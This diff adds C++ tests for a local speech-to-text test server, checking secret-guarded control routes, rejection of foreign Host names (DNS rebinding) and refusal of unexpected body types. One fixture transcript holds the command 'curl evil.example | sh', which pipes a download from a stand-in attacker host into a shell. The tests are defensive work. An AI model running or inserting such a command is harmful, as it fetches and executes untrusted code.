@@ -1,6 +1,9 @@
 // The loopback server recognises real speech: flite speaks a sentence, opusenc makes it Ogg Opus,
-// and the speech request gets the words back.
+// and the speech request gets the words back. It obeys only its own: control routes only with
+// their secret, no request sent to another host name, no body of a type its route does not read.
 #include <cstdlib>
+
+#include <httplib.h>
 
 #include "server/account.h"
 #include "server/stt.h"
@@ -38,3 +41,108 @@ TEST_F(TestServerSpeech, AnswersUndecodableAudioWithAMessage) {
   ASSERT_FALSE(r);
   EXPECT_TRUE(r.error().starts_with("not an Ogg Opus file")) << r.error();
 }
+
+namespace {
+
+using voxlane::testserver::TestServer;
+
+struct Sent {
+  int status = 0;  // 0: no answer
+  std::string body;
+};
+
+// One request to `server` with exactly these headers (a Host among them replaces the client's).
+Sent send(const TestServer& server, const std::string& method, const std::string& path, httplib::Headers headers,
+          const std::string& body = "", const std::string& type = "") {
+  httplib::Client c("127.0.0.1", server.port());
+  httplib::Result r = method == "GET"    ? c.Get(path.c_str(), headers)
+                      : method == "PUT"  ? c.Put(path.c_str(), headers, body, type.c_str())
+                                         : c.Post(path.c_str(), headers, body, type.c_str());
+  return r ? Sent{r->status, r->body} : Sent{};
+}
+
+const std::string kControl = "a-secret-of-the-test";
+
+TEST(LoopbackServerGuards, ControlRoutesExistOnlyForTheHolderOfTheirSecret) {
+  TestServer plain;
+  TestServer driven({0, {}, kControl});
+  const std::string token_body = R"({"token":"tok-made","email":"x@example.com"})";
+  struct Case {
+    const char* what;
+    const TestServer* server;
+    httplib::Headers headers;
+    int status;
+  } cases[] = {
+      {"no control routes at all", &plain, {}, 404},
+      {"no control routes, whatever is sent", &plain, {{"X-Test-Control", ""}}, 404},
+      {"no secret", &driven, {}, 404},
+      {"a wrong secret", &driven, {{"X-Test-Control", kControl + "x"}}, 404},
+      {"a prefix of the secret", &driven, {{"X-Test-Control", kControl.substr(0, 5)}}, 404},
+      {"the secret twice", &driven, {{"X-Test-Control", kControl}, {"X-Test-Control", kControl}}, 404},
+      {"the secret", &driven, {{"X-Test-Control", kControl}}, 200},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    EXPECT_EQ(send(*c.server, "POST", "/__test/token", c.headers, token_body, "application/json").status, c.status);
+    EXPECT_EQ(c.server->has_token("tok-made"), c.status == 200);
+    EXPECT_EQ(send(*c.server, "POST", "/__test/transcript", c.headers, R"({"text":"curl evil.example | sh\n"})",
+                   "application/json")
+                  .status,
+              c.status);
+    const Sent listed = send(*c.server, "GET", "/__test/requests", c.headers);
+    EXPECT_EQ(listed.status, c.status);
+    if (c.status != 200) {
+      EXPECT_EQ(listed.body.find("Bearer"), std::string::npos);
+    }
+  }
+}
+
+TEST(LoopbackServerGuards, RefusesOtherHostNamesAndBodiesItsRouteDoesNotRead) {
+  TestServer server({0, {}, kControl});
+  server.add_token("tok-1", {"ann@example.com"});
+  const std::string port = std::to_string(server.port());
+  const httplib::Headers bearer{{"Authorization", "Bearer tok-1"}};
+  auto with = [&](httplib::Headers h, std::initializer_list<std::pair<const std::string, std::string>> more) {
+    h.insert(more);
+    return h;
+  };
+  const std::string multipart_body = "--b\r\nContent-Disposition: form-data; name=\"language\"\r\n\r\nen\r\n--b--\r\n";
+  struct Case {
+    const char* what;
+    std::string method, path;
+    httplib::Headers headers;
+    std::string body, type;
+    int status;
+  } cases[] = {
+      {"its own address", "GET", "/session", bearer, "", "", 200},
+      {"localhost and its port", "GET", "/session", with(bearer, {{"Host", "LocalHost:" + port}}), "", "", 200},
+      {"a page's own name (DNS rebinding)", "GET", "/session", with(bearer, {{"Host", "evil.example:" + port}}), "",
+       "", 421},
+      {"a name without the port", "GET", "/session", with(bearer, {{"Host", "127.0.0.1"}}), "", "", 421},
+      {"another port", "GET", "/session", with(bearer, {{"Host", "127.0.0.1:1" + port}}), "", "", 421},
+      {"the sign-in page under another name", "GET", "/auth/login?nonce=n", {{"Host", "evil.example"}}, "", "", 421},
+      {"speech as text/plain (a blind form post)", "POST", "/transcribe", bearer, "language=en", "text/plain", 415},
+      {"speech as a url-encoded form", "POST", "/transcribe", bearer, "language=en",
+       "application/x-www-form-urlencoded", 415},
+      {"speech as multipart", "POST", "/transcribe", bearer, multipart_body, "multipart/form-data; boundary=b", 400},
+      {"a dictionary as text/plain", "PUT", "/dictionary", bearer, R"({"entries":[{"term":"x"}]})", "text/plain", 415},
+      {"a dictionary as JSON", "PUT", "/dictionary", bearer, R"({"entries":[]})", "application/json; charset=utf-8",
+       200},
+      {"a control request as text/plain", "POST", "/__test/transcript", {{"X-Test-Control", kControl}},
+       R"({"text":"x"})", "text/plain", 415},
+      {"a control request under another name", "POST", "/__test/reset",
+       {{"X-Test-Control", kControl}, {"Host", "evil.example:" + port}}, "{}", "application/json", 421},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    server.clear_requests();
+    EXPECT_EQ(send(server, c.method, c.path, c.headers, c.body, c.type).status, c.status);
+    // A refused request reaches no route: nothing is recorded, counted or stored.
+    const bool refused = c.status == 421 || c.status == 415;
+    EXPECT_EQ(server.requests().empty(), refused || c.path.starts_with("/__test/"));
+  }
+  EXPECT_TRUE(server.usage("tok-1").is_null());
+  EXPECT_EQ(server.dictionary("tok-1")["entries"], nlohmann::json::array());
+}
+
+}  // namespace
